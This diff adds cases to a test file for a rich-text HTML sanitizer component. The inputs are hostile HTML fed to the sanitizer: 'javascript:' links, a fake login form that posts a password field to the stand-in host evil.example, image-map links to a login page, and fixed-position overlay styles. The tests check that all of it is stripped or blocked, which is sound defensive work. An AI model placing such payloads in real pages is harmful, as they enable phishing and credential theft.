@@ -35,6 +35,18 @@ describe('rich-text', () => {
     ['<a href=" JaVaScRiPt:window.__ran = 1">正文</a>', 'a[href]'],
     ['<iframe src="javascript:1"></iframe><p>正文</p>', 'iframe'],
     ['<style>body { display: none }</style><p>正文</p>', 'style'],
+    [
+      '<form action="https://evil.example/steal"><input name="pwd"><button>登录</button></form><p>正文</p>',
+      'form, input, button',
+    ],
+    ['<textarea>x</textarea><select><option>1</option></select><p>正文</p>', 'textarea, select'],
+    [
+      '<img src="a.png" usemap="#m"><map name="m"><area href="#/pages/login/login" shape="rect" coords="0,0,9,9"></map><p>正文</p>',
+      'map, area',
+    ],
+    ['<div style="position: fixed; inset: 0; color: red">正文</div>', '[style*="position"]'],
+    ['<div style="position:sticky;top:0">正文</div>', '[style*="position"]'],
+    ['<p style="POSITION: absolute">正文</p>', '[style]'],
   ])('strips what could run or restyle the app from %s', (html, selector) => {
     const wrapper = render(html)
     expect(wrapper.find(selector).exists()).toBe(false)
@@ -58,5 +70,24 @@ describe('rich-text', () => {
     wrapper.find('span').element.dispatchEvent(click)
     expect(click.defaultPrevented).toBe(true)
     expect(opened).toEqual(expected)
+  })
+
+  it('keeps the rest of a style without its position', () => {
+    const wrapper = render('<p style="position: fixed; color: red">正文</p>')
+    expect(wrapper.find('p').attributes('style')).toBe('color: red;')
+  })
+
+  it.each(['a', 'area'])('cancels a tap on an %s that reaches the widget, and any submit', (tag) => {
+    const wrapper = render('<p>正文</p>')
+    const link = document.createElement(tag)
+    link.setAttribute('href', '#/pages/login/login')
+    wrapper.find('.rich-text').element.appendChild(link)
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
+    link.dispatchEvent(click)
+    expect(click.defaultPrevented).toBe(true)
+    const submit = new Event('submit', { bubbles: true, cancelable: true })
+    wrapper.find('p').element.dispatchEvent(submit)
+    expect(submit.defaultPrevented).toBe(true)
+    expect(opened).toEqual([])
   })
 })
